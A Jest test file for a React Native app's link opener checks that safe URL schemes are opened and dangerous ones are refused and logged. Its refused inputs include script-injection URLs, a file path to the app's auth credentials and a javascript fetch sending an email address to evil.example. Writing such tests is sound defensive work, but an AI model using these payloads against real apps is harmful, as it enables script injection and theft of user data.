import { Linking } from 'react-native';
import type { UrlOpener } from './types';

// The manifest's scheme, as the native configuration hands it to the app.
jest.mock('expo-constants', () => ({ expoConfig: { scheme: 'quellvan' } }));

// The setup replaces the adapter by its fake; this test is about the device implementation.
const { urlOpener } = jest.requireActual<{ urlOpener: UrlOpener }>('./index');

let opened: jest.SpyInstance;

beforeEach(() => {
  // The system answers an opened link with true; React Native's types say nothing of it.
  opened = jest.spyOn(Linking, 'openURL').mockResolvedValue(true as never);
  opened.mockClear();
  jest.spyOn(console, 'warn').mockImplementation(() => undefined);
});
afterEach(() => jest.restoreAllMocks());

describe('the device link opener', () => {
  it.each([
    'https://www.quellvan.de/reset-password/',
    'http://localhost:8090/help',
    'tel:+49 170 1234567',
    'mailto:support@quellvan.test?subject=Hallo',
    'market://details?id=com.quellvan.mobile',
    'geo:47.99,7.85',
    'quellvan://my/bookings/details/7001',
    'HTTPS://WWW.QUELLVAN.DE',
  ])('hands %s to the system', async (url) => {
    await expect(urlOpener.openURL(url)).resolves.toBe(true);
    expect(opened).toHaveBeenCalledWith(url);
  });

  it.each([
    'javascript:alert(1)',
    'intent://scan/#Intent;scheme=zxing;package=com.evil;end',
    'data:text/html,<script>alert(1)</script>',
    'file:///data/data/com.quellvan.mobile/shared_prefs/auth.xml',
    'content://com.android.contacts/contacts',
    'sms:+491701234567',
    'quellvan.staging://my/chat/33',
    ' javascript:alert(1)',
    '//evil.example/x',
    '',
  ])('refuses %p and says so in the log', async (url) => {
    await expect(urlOpener.openURL(url)).resolves.toBe(false);
    expect(opened).not.toHaveBeenCalled();
    expect(console.warn).toHaveBeenCalledTimes(1);
  });

  it('logs the refused scheme, not the address', async () => {
    await urlOpener.openURL('javascript:fetch("https://evil.example/?u=tina@example.de")');
    expect(console.warn).toHaveBeenCalledWith('A link with the scheme "javascript" is not opened');
  });
});
